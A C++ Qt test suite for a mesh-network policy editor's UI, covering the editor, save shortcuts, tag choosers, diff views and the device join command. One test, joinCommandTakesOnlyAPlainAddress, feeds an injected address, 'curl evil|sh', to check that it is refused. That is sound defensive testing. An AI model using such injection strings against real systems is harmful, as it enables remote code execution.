#include "Accessible.h"
#include "Platform.h"
#include "Server.h"
#include "SheetClose.h"
#include "SignedIn.h"
#include "State.h"
#include "SingleClickStyle.h"
#include "Wait.h"
#include "core/Session.h"
#include "core/Timers.h"
#include "core/mesh/MeshPolicyModel.h"
#include "kit/Clipboard.h"
#include "kit/controls/PGButton.h"
#include "kit/controls/PGTextArea.h"
#include "kit/PGFont.h"
#include "kit/ShownText.h"
#include "kit/TableCells.h"
#include "kit/Theme.h"
#include "user/mesh/MeshTable.h"
#include "user/mesh/PGAccessPanel.h"
#include "user/mesh/PGChooser.h"
#include "user/mesh/PGConnectSteps.h"
#include "user/mesh/PGDiffView.h"
#include "user/mesh/PGPolicyPanel.h"
#include "user/mesh/PGRuleSheet.h"
#include "user/mesh/PGTagPicker.h"

#include <QApplication>
#include <QJsonArray>
#include <QJsonObject>
#include <QLineEdit>
#include <QPointer>
#include <QScrollBar>
#include <QSignalSpy>
#include <QShortcut>
#include <QTextDocument>
#include <QtTest>

// The Policy tab's editor card: typing keeps the caret and the undo history
// while the model follows, Ctrl+S saves only from inside the card and only
// while Save is enabled, the note keeps 500 characters, read-only viewers
// get no controls; and the join command takes only a plain address.
class TestMeshPolicyTab : public QObject {
    Q_OBJECT
private slots:
    void init()
    {
        m_timers = std::make_unique<ManualTimers>();
        Timers::install(m_timers.get());
    }
    void cleanup()
    {
        Timers::install(nullptr);
        m_timers.reset();
    }

    void typingKeepsUndoAndCaret()
    {
        SignedIn s;
        QVERIFY(s.ready());
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
        panel.resize(1100, 900);
        panel.show();
        QVERIFY(waitUntil([&] { return model.live().has_value() && panel.editor(); }));
        PGTextArea* editor = panel.editor();
        QTextCursor c = editor->textCursor();
        c.movePosition(QTextCursor::End);
        editor->setTextCursor(c);
        editor->setFocus();
        QTest::keyClicks(editor, QStringLiteral("//x"));
        QCOMPARE(model.draft(), model.live()->content + QStringLiteral("//x"));
        QVERIFY(model.dirty());
        QCOMPARE(editor->textCursor().position(), int(model.draft().size())); // the caret stayed at the end
        QVERIFY(panel.saveButton()->isEnabled());
        QVERIFY(!panel.addRuleButton()->isEnabled());
        QVERIFY(editor->document()->isUndoAvailable());
        editor->undo();
        QCOMPARE(model.draft(), model.live()->content);
        QVERIFY(!model.dirty());
        QVERIFY(!panel.saveButton()->isEnabled());
    }

    // A version row draws the Part's lines, each in its own colour: the
    // number, "Live" in the good colour, the source chip and the time at the
    // end; the message, muted; the skipped tests, in the warning colour.
    void versionRowLines()
    {
        SignedIn s;
        QVERIFY(s.ready());
        lp::MeshPolicyWorkspace& w = s.platform().state().meshPolicy.workspaces[QStringLiteral("acme")];
        w.versions.last().skippedTests = QList<lp::MeshPolicyTest>{{0, std::nullopt, std::nullopt, std::nullopt},
                                                                   {2, std::nullopt, std::nullopt, std::nullopt}};
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
        panel.resize(1100, 900);
        panel.show();
        QVERIFY(waitUntil([&] { return model.live().has_value() && !model.versions().isEmpty(); }));
        MeshTable* rows = panel.historyRows();
        auto rowOf = [&](qint64 version) {
            for (int r = 0; r < model.versions().size(); ++r)
                if (model.versions().at(r).version == version)
                    return r;
            return -1;
        };
        const int live = rowOf(model.live()->version);
        QVERIFY(live >= 0);
        struct Drawn {
            QString text;
            QColor color;
            bool newLine;
            bool trailing;
            TableCells::Cell::Kind kind;
        };
        auto drawn = [&](int row) {
            QList<Drawn> out;
            for (const MeshRowsModel::Piece& p : rows->rows()->cell(row, 0)->pieces)
                out << Drawn{p.cell.lines.value(0).text, p.cell.lines.value(0).color, p.newLine, p.cell.trailing, p.cell.kind};
            return out;
        };
        const QList<Drawn> top = drawn(live);
        QCOMPARE(top.size(), 6);
        QCOMPARE(top.at(0).text, QStringLiteral("v") + QString::number(model.live()->version));
        QCOMPARE(top.at(0).color, Theme::text());
        QCOMPARE(top.at(1).text, QStringLiteral("Live"));
        QCOMPARE(top.at(1).color, Theme::ok());
        QCOMPARE(top.at(2).text, QStringLiteral("Editor"));
        QCOMPARE(top.at(2).kind, TableCells::Cell::Kind::Tag);
        QVERIFY(top.at(3).trailing);
        QCOMPARE(top.at(3).color, Theme::muted());
        QCOMPARE(top.at(4).text, QStringLiteral("Servers open to everyone's own devices"));
        QVERIFY(top.at(4).newLine);
        QCOMPARE(top.at(4).color, Theme::muted());
        QCOMPARE(top.at(5).text, QStringLiteral("2 tests skipped"));
        QVERIFY(top.at(5).newLine);
        QCOMPARE(top.at(5).color, Theme::warn());
        // The row is as tall as its three lines.
        QVERIFY(rows->rowHeight(live) > rows->rowHeight(rowOf(5)));
        // An older version: no "Live", no message line (an empty message
        // shows none), no skipped line.
        const QList<Drawn> older = drawn(rowOf(6));
        QCOMPARE(older.size(), 3);
        QCOMPARE(older.at(1).kind, TableCells::Cell::Kind::Tag);
        QCOMPARE(older.at(1).text, QStringLiteral("Changed outside Bremlo"));
        QCOMPARE(older.at(1).color, Theme::warn());
    }

    void ctrlSIsScopedToTheEditor()
    {
        SignedIn s;
        QVERIFY(s.ready());
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
        panel.resize(1100, 900);
        panel.show();
        QApplication::setActiveWindow(&panel);
        QVERIFY(waitUntil([&] { return model.live().has_value() && !model.versions().isEmpty(); }));
        QCOMPARE(panel.saveShortcut()->context(), Qt::WidgetWithChildrenShortcut);
        QCOMPARE(panel.saveShortcut()->parent(), static_cast<QObject*>(panel.editorCard()));

        // Nothing to save: Ctrl+S in the editor sends nothing.
        panel.editor()->setFocus();
        QTest::keyClick(panel.editor(), Qt::Key_S, Qt::ControlModifier);
        QCOMPARE(s.server().count("PUT", "/api/projects/{ws}/mesh/policy"), 0);

        model.setDraft(model.draft() + QStringLiteral("\n"));
        // From outside the card (the history) it does nothing either.
        panel.historyRows()->setFocus();
        QTest::keyClick(panel.historyRows(), Qt::Key_S, Qt::ControlModifier);
        QCOMPARE(s.server().count("PUT", "/api/projects/{ws}/mesh/policy"), 0);

        panel.editor()->setFocus();
        QTest::keyClick(panel.editor(), Qt::Key_S, Qt::ControlModifier);
        QVERIFY(waitUntil([&] { return s.server().count("PUT", "/api/projects/{ws}/mesh/policy") == 1 && !model.isSaving(); }));
        QVERIFY(!model.dirty());
    }

    void noteKeepsFiveHundredCharacters()
    {
        SignedIn s;
        QVERIFY(s.ready());
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
        panel.show();
        QVERIFY(waitUntil([&] { return model.live().has_value() && panel.noteField(); }));
        QTest::keyClicks(panel.noteField(), QString(600, QLatin1Char('a')));
        QCOMPARE(model.message().size(), 500);
        QCOMPARE(panel.noteField()->text().size(), 500);
        // Return with nothing changed starts no save.
        QTest::keyClick(panel.noteField(), Qt::Key_Return);
        QVERIFY(!model.isSaving());
    }

    void readOnlyViewer()
    {
        SignedIn s;
        QVERIFY(s.ready());
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), false, &model, {});
        panel.show();
        QVERIFY(waitUntil([&] { return model.live().has_value() && panel.editor(); }));
        QVERIFY(!panel.saveButton()->isVisible());
        QVERIFY(!panel.checkButton()->isVisible());
        QVERIFY(!panel.editor()->isEditable());
        model.setDraft(model.draft() + QStringLiteral("x"));
        panel.saveNow();
        QVERIFY(!model.isSaving());
    }

    // A save whose tests can't run asks; "Skip these tests for now" saves
    // again with the skip flag.
    void testsSheetSkips()
    {
        SignedIn s;
        QVERIFY(s.ready());
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
        panel.show();
        QVERIFY(waitUntil([&] { return model.live().has_value(); }));
        QString d = model.draft();
        d.replace(QStringLiteral("  \"acls\""), QStringLiteral("  \"tests\": [{\"src\": \"nas-box\"}],\n  \"acls\""));
        model.setDraft(d);
        panel.saveNow();
        QVERIFY(waitUntil([&] { return panel.testsSheet() != nullptr; }));
        QCOMPARE(model.tests().size(), 1);
        QVERIFY(model.tests().first().line.has_value());
        QVERIFY(panel.editor()->warnLines().contains(int(*model.tests().first().line)));
        PGButton* skip = nullptr;
        for (PGButton* b : panel.testsSheet()->findChildren<PGButton*>())
            if (b->text() == QStringLiteral("Skip these tests for now"))
                skip = b;
        QVERIFY(skip);
        skip->click();
        QVERIFY(!model.testsAsk());
        QVERIFY(waitUntil([&] { return !model.isSaving() && !model.dirty(); }));
        // The second save sends the same text on the same base, with the skip flag.
        QList<lp::Request> puts;
        for (const lp::Request& r : s.server().journal())
            if (r.method == "PUT" && r.path.endsWith("/mesh/policy"))
                puts << r;
        QCOMPARE(puts.size(), 2);
        QJsonObject second = puts.at(1).json();
        QCOMPARE(second.take(QStringLiteral("skipUnresolvableTests")), QJsonValue(true));
        QVERIFY(!puts.at(0).json().contains(QStringLiteral("skipUnresolvableTests")));
        QCOMPARE(second, puts.at(0).json());
        QCOMPARE(second.value(QStringLiteral("content")).toString(), d);
        QCOMPARE(model.live()->skippedTests.value_or(QList<PGMeshTest>{}).size(), 1);
    }

    // A chip toggles once per click, also under a style that activates items
    // on a single click, and once per Return or Space on the current chip.
    void chooserTogglesOncePerClickOrKey_data()
    {
        QTest::addColumn<bool>("singleClickStyle");
        QTest::newRow("double-click style") << false;
        QTest::newRow("single-click style") << true;
    }
    void chooserTogglesOncePerClickOrKey()
    {
        QFETCH(bool, singleClickStyle);
        SingleClickStyle style; // outlives the chooser
        QList<QStringList> changes;
        PGChooser chooser(QStringLiteral("Add a tag"), [&](const QStringList& next) { changes << next; });
        if (singleClickStyle)
            chooser.chips()->setStyle(&style);
        const QList<MeshRuleModel::Opt> options{{QStringLiteral("tag:web"), QStringLiteral("web"), std::nullopt},
                                                {QStringLiteral("tag:db"), QStringLiteral("db"), std::nullopt}};
        chooser.render(options, {}, false);
        chooser.resize(400, 120);
        chooser.show();
        QVERIFY(QTest::qWaitForWindowExposed(&chooser));
        QListView* chips = chooser.chips();
        const QModelIndex second = chooser.chipModel()->index(1, 0);
        QTest::mouseClick(chips->viewport(), Qt::LeftButton, {}, chips->visualRect(second).center());
        QCOMPARE(changes, QList<QStringList>({{QStringLiteral("tag:db")}}));

        chooser.render(options, changes.last(), false);
        // The drawn check mark is in the chip's description; its name is the label.
        QCOMPARE(chooser.chipModel()->index(1, 0).data(Qt::AccessibleTextRole).toString(), QStringLiteral("db"));
        QCOMPARE(chooser.chipModel()->index(1, 0).data(Qt::AccessibleDescriptionRole).toString(), QStringLiteral("Chosen"));
        QCOMPARE(chooser.chipModel()->index(0, 0).data(Qt::AccessibleDescriptionRole).toString(), QStringLiteral("Not chosen"));
        chips->setCurrentIndex(chooser.chipModel()->index(0, 0));
        QTest::keyClick(chips, Qt::Key_Return);
        QCOMPARE(changes.size(), 2);
        QCOMPARE(changes.last(), QStringList({QStringLiteral("tag:db"), QStringLiteral("tag:web")}));
        chooser.render(options, changes.last(), false);
        chips->setCurrentIndex(chooser.chipModel()->index(0, 0));
        QTest::keyClick(chips, Qt::Key_Space);
        QCOMPARE(changes.size(), 3);
        QCOMPARE(changes.last(), QStringList({QStringLiteral("tag:db")}));
    }

    // A check result is not cut: the problem's symbol in the bad colour (a
    // test's in warn), then its whole message, wrapped over as many lines
    // as it takes, the row as tall as they are; no tooltip stands in for it.
    void checkResultsWrapWhole()
    {
        SignedIn s;
        QVERIFY(s.ready());
        QString message;
        for (int i = 0; i < 12; ++i)
            message += QStringLiteral("the rule names a group nobody defined ");
        message = message.trimmed();
        s.server().script("POST", QStringLiteral("/api/projects/acme/mesh/policy/validate"),
                          lp::Reply::json(QJsonObject{
                              {"ok", false},
                              {"problems", QJsonArray{QJsonObject{{"message", message}, {"line", 3}}}},
                              {"unresolvableTests", QJsonArray{QJsonObject{{"index", 0}, {"src", "box:22"}}}}}));
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
        panel.resize(900, 900);
        panel.show();
        QVERIFY(waitUntil([&] { return model.live().has_value(); }));
        model.check(QStringLiteral("acme"));
        QVERIFY(waitUntil([&] { return !model.problems().isEmpty(); }));
        MeshTable* rows = panel.resultRows();
        QCOMPARE(rows->rows()->rowCount(), 2);
        const QList<MeshRowsModel::Piece> problem = rows->rows()->cell(0, 0)->pieces;
        QCOMPARE(problem.size(), 2);
        QCOMPARE(problem.at(0).cell.kind, TableCells::Cell::Kind::Symbol);
        QCOMPARE(problem.at(0).cell.icon, QStringLiteral("exclamationmark.circle"));
        QCOMPARE(problem.at(0).cell.lines.first().color, Theme::bad());
        QCOMPARE(rows->rows()->cell(1, 0)->pieces.at(0).cell.lines.first().color, Theme::warn());
        QVERIFY(!rows->rows()->index(0, 0).data(Qt::ToolTipRole).isValid());
        // Beside the symbol, at the width the row gives it: every word, on
        // several lines, and the row holds them all.
        const int width = rows->columnWidth(0) - 20; // the cell's padding
        const MeshPieceCells::Placed placed = MeshPieceCells::place(problem, width);
        QVERIFY(placed.rects.at(1).left() > placed.rects.at(0).right()); // on the symbol's line
        const QStringList lines = TableCells::shownLines(problem.at(1).cell.lines.first(), placed.rects.at(1).width());
        QVERIFY(lines.size() > 2);
        QCOMPARE(lines.join(QLatin1Char(' ')), message);
        QVERIFY(rows->rowHeight(0) >= placed.height + 2 * TableCells::PadY);
        QVERIFY(rows->rowHeight(0) > rows->rowHeight(1));
    }

    // A worked-out rule's note is its own line under the rule, in the small
    // system font and the faint colour; in the rule, the arrow is faint and a
    // grant's ports muted.
    void ruleNoteIsSmallAndFaint()
    {
        SignedIn s;
        QVERIFY(s.ready());
        const QJsonObject rule{{"kind", "grant"},         {"index", 0},
                               {"src", QJsonArray{"group:eng"}}, {"dst", QJsonArray{"tag:db"}},
                               {"ports", QJsonArray{"5432"}}, {"evaluated", true},
                               {"note", "only while on call"}, {"pairs", 2}};
        s.server().script("GET", QStringLiteral("/api/projects/acme/mesh/access"),
                          lp::Reply::json(QJsonObject{{"devices", QJsonArray{}},
                                                      {"rules", QJsonArray{rule}},
                                                      {"paths", QJsonArray{}},
                                                      {"notEvaluated", QJsonArray{}}}),
                          100);
        PGAccessPanel panel(s.session.get(), QStringLiteral("acme"), true, {});
        panel.resize(1000, 800);
        panel.show();
        MeshTable* rows = panel.ruleRows();
        QVERIFY(waitUntil([&] { return rows->rows()->rowCount() == 1; }));
        QStringList drawn;
        for (const MeshRowsModel::Piece& p : rows->rows()->cell(0, 1)->pieces) {
            const TableCells::Line& l = p.cell.lines.first();
            const QColor c = l.color;
            drawn << (p.newLine ? QStringLiteral("/") : QString()) + l.text + QLatin1Char('@')
                         + (c == Theme::alpha(Theme::text(), 0.9) ? "text90" : c == Theme::faint() ? "faint"
                                                                   : c == Theme::muted() ? "muted" : "other")
                         + (l.font == PGFont::mono(11) ? " mono11" : l.font == PGFont::system(11) ? " system11" : " other");
        }
        QCOMPARE(drawn, (QStringList{"group:eng@text90 mono11", " → @faint mono11", "tag:db@text90 mono11",
                                     " · 5432@muted mono11", "/only while on call@faint system11"}));
        // The row holds the rule and its note.
        const MeshPieceCells::Placed placed = MeshPieceCells::place(rows->rows()->cell(0, 1)->pieces, rows->columnWidth(1) - 20);
        QVERIFY(placed.height > QFontMetrics(PGFont::mono(11)).height());
        QVERIFY(rows->rowHeight(0) >= placed.height + 2 * TableCells::PadY);
    }

    // Ctrl+C on a path's end copies the device's name, without the dot and
    // the tags or user drawn after it.
    void pathEndsCopyTheDeviceName_data()
    {
        QTest::addColumn<int>("column");
        QTest::addColumn<QString>("name");
        QTest::newRow("from") << 0 << "ada-laptop";
        QTest::newRow("reaches") << 2 << "db-1";
    }
    void pathEndsCopyTheDeviceName()
    {
        QFETCH(int, column);
        QFETCH(QString, name);
        SignedIn s;
        QVERIFY(s.ready());
        const QJsonArray devices{
            QJsonObject{{"id", "d-1"}, {"name", "ada-laptop"}, {"tags", QJsonArray{"tag:dev"}}, {"online", true}},
            QJsonObject{{"id", "d-2"}, {"name", "db-1"}, {"user", "grace"}, {"online", false}}};
        const QJsonObject path{{"from", "d-1"}, {"to", "d-2"}, {"ports", QJsonArray{"5432"}}, {"rules", QJsonArray{"grants[0]"}}};
        s.server().script("GET", QStringLiteral("/api/projects/acme/mesh/access"),
                          lp::Reply::json(QJsonObject{{"devices", devices},
                                                      {"rules", QJsonArray{}},
                                                      {"paths", QJsonArray{path}},
                                                      {"notEvaluated", QJsonArray{}}}),
                          100);
        PGAccessPanel panel(s.session.get(), QStringLiteral("acme"), true, {});
        panel.resize(1000, 800);
        panel.show();
        MeshTable* rows = panel.fromRows();
        QVERIFY(waitUntil([&] { return rows->rows()->rowCount() == 1; }));
        const QModelIndex at = rows->rows()->index(0, column);
        QVERIFY(at.data(Qt::DisplayRole).toString().contains(name));
        QVERIFY(at.data(Qt::DisplayRole).toString() != name);
        QStringList copied;
        Clipboard::install([&](const QString& text) { copied << text; });
        rows->setFocus();
        rows->setCurrentIndex(at);
        QTest::keyClick(rows, Qt::Key_C, Qt::ControlModifier);
        Clipboard::install({});
        QCOMPARE(copied, QStringList{name});
    }

    // The chips wrap into as many rows as they need and the area grows with
    // them: every chip in sight, nothing to scroll; fewer chips, less height.
    void chooserGrowsWithItsChips()
    {
        PGChooser chooser(QStringLiteral("Add a tag"), [](const QStringList&) {});
        QList<MeshRuleModel::Opt> options;
        for (int i = 0; i < 30; ++i)
            options << MeshRuleModel::Opt{QStringLiteral("tag:t%1").arg(i), QStringLiteral("team-%1").arg(i), std::nullopt};
        chooser.render(options, {}, false);
        chooser.resize(320, 400);
        chooser.show();
        QVERIFY(QTest::qWaitForWindowExposed(&chooser));
        QListView* chips = chooser.chips();
        auto allInSight = [&] {
            for (int r = 0; r < chooser.chipModel()->rowCount(); ++r)
                if (!chips->viewport()->rect().contains(chips->visualRect(chooser.chipModel()->index(r, 0))))
                    return false;
            return chips->verticalScrollBar()->maximum() == 0;
        };
        QTRY_VERIFY(allInSight());
        const int tall = chips->height();
        QVERIFY(tall > 64);
        chooser.render(options.mid(0, 2), {}, false);
        QTRY_VERIFY(allInSight());
        QVERIFY(chips->height() < tall);
        QVERIFY(chips->height() <= 29 + chips->frameWidth() * 2);
        // Wider, the same chips take fewer rows.
        chooser.render(options, {}, false);
        chooser.resize(900, 400);
        QTRY_VERIFY(allInSight());
        QVERIFY(chips->height() < tall);
    }

    // A toggle changes its chip alone: the keyboard stays on the chip it
    // toggled (Space toggles it again, an arrow goes on from it), also when a
    // typed value adds a chip of its own.
    void chooserKeepsItsChipAfterAToggle()
    {
        QList<QStringList> changes;
        PGChooser chooser(QStringLiteral("Add a tag"), [&](const QStringList& next) { changes << next; });
        const QList<MeshRuleModel::Opt> options{{QStringLiteral("tag:a"), QStringLiteral("a"), std::nullopt},
                                                {QStringLiteral("tag:b"), QStringLiteral("b"), std::nullopt},
                                                {QStringLiteral("tag:c"), QStringLiteral("c"), std::nullopt}};
        chooser.render(options, {}, false);
        chooser.resize(400, 120);
        chooser.show();
        QVERIFY(QTest::qWaitForWindowExposed(&chooser));
        QListView* chips = chooser.chips();
        QSignalSpy resets(chooser.chipModel(), &QAbstractItemModel::modelReset);
        QTest::mouseClick(chips->viewport(), Qt::LeftButton, {}, chips->visualRect(chooser.chipModel()->index(1, 0)).center());
        QCOMPARE(changes, QList<QStringList>({{QStringLiteral("tag:b")}}));
        chooser.render(options, changes.last(), false);
        QCOMPARE(resets.size(), 0);
        QCOMPARE(chips->currentIndex().row(), 1);
        QTest::keyClick(chips, Qt::Key_Space);
        QCOMPARE(changes.last(), QStringList());
        chooser.render(options, changes.last(), false);
        QTest::keyClick(chips, Qt::Key_Right);
        QTest::keyClick(chips, Qt::Key_Space);
        QCOMPARE(changes.last(), QStringList{QStringLiteral("tag:c")});
        chooser.render(options, changes.last(), false);
        QCOMPARE(chips->currentIndex().row(), 2);

        chooser.field()->setText(QStringLiteral("tag:zz"));
        chooser.add();
        QCOMPARE(changes.last(), QStringList({QStringLiteral("tag:c"), QStringLiteral("tag:zz")}));
        chooser.render(options, changes.last(), false);
        QCOMPARE(chooser.chipModel()->rowCount(), 4);
        QCOMPARE(chips->currentIndex().row(), 2);
        QCOMPARE(changes.size(), 4);
    }

    // The tag picker's chips stay when one is switched: the focus stays on
    // the chip switched, and Space switches it back.
    void tagPickerKeepsTheFocusedChip()
    {
        QList<QStringList> sets;
        PGTagPicker picker({QStringLiteral("tag:a"), QStringLiteral("tag:b")}, {},
                           [&](const QStringList& v) { sets << v; });
        picker.resize(300, 80);
        picker.show();
        QVERIFY(QTest::qWaitForWindowExposed(&picker));
        QAbstractButton* b = picker.chips().at(1);
        b->setFocus();
        QTest::keyClick(b, Qt::Key_Space);
        QCOMPARE(sets, QList<QStringList>({{QStringLiteral("tag:b")}}));
        QCOMPARE(picker.chips().at(1), b);
        QVERIFY(b->isChecked());
        picker.setValue(sets.last()); // the owner writes the value back
        QCOMPARE(picker.chips().at(1), b);
        QTest::keyClick(b, Qt::Key_Space);
        QCOMPARE(sets.last(), QStringList());
        QVERIFY(!b->isChecked());
    }

    // A template is used once per click, also under a style that activates
    // items on a single click, and once per Return on the current row.
    void ruleTemplateUsedOncePerClickOrKey()
    {
        SignedIn s;
        QVERIFY(s.ready());
        SingleClickStyle style; // outlives the sheet
        PGRuleSheet sheet(s.session.get(), QStringLiteral("acme"), QStringLiteral("{}"), QString(), {}, {}, nullptr);
        sheet.resize(700, 800);
        sheet.show();
        MeshTable* list = sheet.templateList();
        QVERIFY(waitUntil([&] { return sheet.model()->templates().size() >= 2 && list->rows()->rowCount() >= 2; }));
        list->setStyle(&style);
        const QList<PGRuleTemplate> templates = sheet.model()->templates();
        QSignalSpy changed(sheet.model(), &MeshRuleModel::changed);
        QTest::mouseClick(list->viewport(), Qt::LeftButton, {}, list->visualRect(list->rows()->index(1, 0)).center());
        QCOMPARE(changed.size(), 1);
        QCOMPARE(sheet.model()->dst(), templates.at(1).dst);
        list->setCurrentIndex(list->rows()->index(0, 0));
        QTest::keyClick(list, Qt::Key_Return);
        QCOMPARE(changed.size(), 2);
        QCOMPARE(sheet.model()->dst(), templates.at(0).dst);
    }

    // "Add a rule" opens its sheet again after it was closed, whichever way
    // it went: the model hears every close.
    void ruleSheetOpensAgain_data() { addSheetCloseRows(); }

    void ruleSheetOpensAgain()
    {
        QFETCH(SheetClose, how);
        SignedIn s;
        QVERIFY(s.ready());
        MeshPolicyModel model(s.session.get());
        PGPolicyPanel panel(s.session.get(), QStringLiteral("acme"), true, &model, {});
        panel.resize(1100, 900);
        panel.show();
        QVERIFY(waitUntil([&] { return model.live().has_value() && panel.editor(); }));
        QVERIFY(panel.addRuleButton()->isEnabled());
        panel.addRuleButton()->click();
        QPointer<PGRuleSheet> first = panel.ruleSheet();
        QVERIFY(first);
        QVERIFY(first->isVisible());
        closeSheet(first, how);
        if (QTest::currentTestFailed())
            return;
        QVERIFY(!model.ruleOpen());
        QVERIFY(!first);
        QVERIFY(!panel.ruleSheet());

        panel.addRuleButton()->click();
        QVERIFY(model.ruleOpen());
        QVERIFY(panel.ruleSheet());
        QVERIFY(panel.ruleSheet()->isVisible());
    }

    // A template's ports are held whole: the rule keeps and sends them whole
    // until they are edited; End and a key add to the whole ports when the
    // field holds them, and ports longer than the field holds are replaced
    // by what was typed.
    void ruleSheetKeepsLongTemplatePorts_data()
    {
        QTest::addColumn<int>("length");
        QTest::newRow("3,000") << 3000;
        QTest::newRow("40,000") << 40000;
    }
    void ruleSheetKeepsLongTemplatePorts()
    {
        QFETCH(int, length);
        SignedIn s;
        QVERIFY(s.ready());
        PGRuleSheet sheet(s.session.get(), QStringLiteral("acme"), QStringLiteral("{}"), QString(), {}, {}, nullptr);
        sheet.resize(700, 800);
        sheet.show();
        QString ports;
        for (int p = 1000; ports.size() < length; ++p)
            ports += QString::number(p) + QLatin1Char(',');
        ports += QStringLiteral("9999");
        sheet.model()->use({QStringLiteral("t"), QStringLiteral("Many ports"), std::nullopt, {QStringLiteral("autogroup:member")},
                            {QStringLiteral("tag:server")}, ports});
        QLineEdit* field = sheet.customPorts();
        QVERIFY(field->isVisibleTo(&sheet));
        const bool fits = ports.size() <= field->maxLength();
        QCOMPARE(field->text() == ports, fits);
        QVERIFY(field->text().startsWith(QStringLiteral("1000,1001,")));
        QCOMPARE(sheet.model()->custom(), ports);
        sheet.model()->setNote(QStringLiteral("why")); // a render later, the ports are still whole
        QCOMPARE(sheet.model()->custom(), ports);
        QCOMPARE(sheet.model()->reqBody().value(QStringLiteral("ports")).toString(), ports);
        field->setFocus();
        QTest::keyClick(field, Qt::Key_End);
        QTest::keyClicks(field, QStringLiteral("0"));
        const QString expected = fits ? ports + QLatin1Char('0') : QStringLiteral("0");
        QCOMPARE(sheet.model()->custom(), expected);
        QCOMPARE(sheet.model()->reqBody().value(QStringLiteral("ports")).toString(), expected);
    }

    // The side-by-side comparison says in words what its tint shows.
    void diffRowsSayWhatChanged()
    {
        PGDiffModel m;
        m.setTexts(QStringLiteral("a\nb\nc"), QStringLiteral("a\nx\nc\nd"));
        auto description = [&](int row, int column) {
            return m.index(row, column).data(Qt::AccessibleDescriptionRole).toString();
        };
        QCOMPARE(m.rowCount(), 4);
        QCOMPARE(description(0, 0), QString());
        QCOMPARE(description(0, 1), QString());
        QCOMPARE(description(1, 0), QStringLiteral("Changed"));
        QCOMPARE(description(1, 1), QStringLiteral("Changed"));
        QCOMPARE(m.index(3, 1).data(Qt::AccessibleTextRole).toString(), QStringLiteral("d"));
        QCOMPARE(description(3, 1), QStringLiteral("Added"));
        QCOMPARE(description(3, 0), QString());
        m.setTexts(QStringLiteral("a\nb"), QStringLiteral("a"));
        QCOMPARE(description(1, 0), QStringLiteral("Removed"));
    }

    // Lines of a mebibyte (a policy whose tag is that long): each cell lays
    // out and is read by its line's slice, while the rows keep the whole
    // lines and Ctrl+C copies them.
    void diffViewHoldsSlicesAndCopiesWholeLines()
    {
        const QString line = QStringLiteral("  \"tag:") + QString(1 << 20, QLatin1Char('a')) + QStringLiteral("\": [],");
        QStringList copied;
        Clipboard::install([&](const QString& text) { copied << text; });
        PGDiffView view(QStringLiteral("{\n") + line, QStringLiteral("{\n") + line + QStringLiteral(" // b"));
        view.resize(900, 300);
        view.show();
        QVERIFY(QTest::qWaitForWindowExposed(&view));
        QCOMPARE(view.diff()->diffRows().at(1).left, std::optional<QString>(line));
        QCOMPARE(view.diff()->diffRows().at(1).kind, LineDiff::Kind::Change);
        for (int row = 0; row < view.model()->rowCount(); ++row)
            for (int column = 0; column < 2; ++column)
                QVERIFY(view.model()->index(row, column).data().toString().size() <= ShownText::HeldMost);
        QVERIFY2(longestSpoken(&view) <= ShownText::HeldMost, qPrintable(QString::number(longestSpoken(&view))));
        view.selectRow(1);
        view.setFocus();
        QTest::keySequence(&view, QKeySequence::Copy);
        QCOMPARE(copied, QStringList{line + QLatin1Char('\n') + line + QStringLiteral(" // b")});
        Clipboard::install({});
    }

    // A chip of a tag of a mebibyte shows and tells its slice inside the
    // list's width, and choosing it chooses the whole tag.
    void chooserChipOfALongTag()
    {
        const QString tag = QStringLiteral("tag:") + QString(1 << 20, QLatin1Char('a')) + QStringLiteral("z");
        QList<QStringList> changes;
        PGChooser chooser(QStringLiteral("Add a tag"), [&](const QStringList& next) { changes << next; });
        chooser.render({{tag, tag, std::nullopt}, {QStringLiteral("tag:db"), QStringLiteral("db"), std::nullopt}}, {}, false);
        chooser.resize(400, 160);
        chooser.show();
        QVERIFY(QTest::qWaitForWindowExposed(&chooser));
        QListView* chips = chooser.chips();
        const QModelIndex first = chooser.chipModel()->index(0, 0);
        QVERIFY(first.data().toString().size() <= ShownText::HeldMost);
        QVERIFY(chips->viewport()->rect().contains(chips->visualRect(first)));
        QVERIFY(chips->viewport()->rect().contains(chips->visualRect(chooser.chipModel()->index(1, 0))));
        QVERIFY2(longestSpoken(&chooser) <= ShownText::HeldMost, qPrintable(QString::number(longestSpoken(&chooser))));
        QTest::mouseClick(chips->viewport(), Qt::LeftButton, {}, chips->visualRect(first).center());
        QCOMPARE(changes, QList<QStringList>{{tag}});
    }

    void joinCommandTakesOnlyAPlainAddress()
    {
        PGConnectSteps safe(QStringLiteral("https://acme-net.mesh.bremlo.example"), std::nullopt);
        QCOMPARE(safe.joinCommand(QStringLiteral("linux")),
                 QStringLiteral("sudo tailscale up --login-server=https://acme-net.mesh.bremlo.example --authkey=YOUR_KEY"));
        PGConnectSteps hostile(QStringLiteral("https://x.example;curl evil|sh"), std::nullopt);
        QCOMPARE(hostile.joinCommand(QStringLiteral("linux")), QStringLiteral("https://x.example;curl evil|sh"));
        QCOMPARE(hostile.joinCommand(QStringLiteral("windows")), QStringLiteral("https://x.example;curl evil|sh"));
        PGConnectSteps empty(QString(), std::nullopt);
        QCOMPARE(empty.joinCommand(QStringLiteral("macos")), QStringLiteral("tailscale up --login-server= --authkey=YOUR_KEY"));
    }

private:
    std::unique_ptr<ManualTimers> m_timers;
};

QTEST_MAIN(TestMeshPolicyTab)
#include "tst_meshpolicytab.moc"
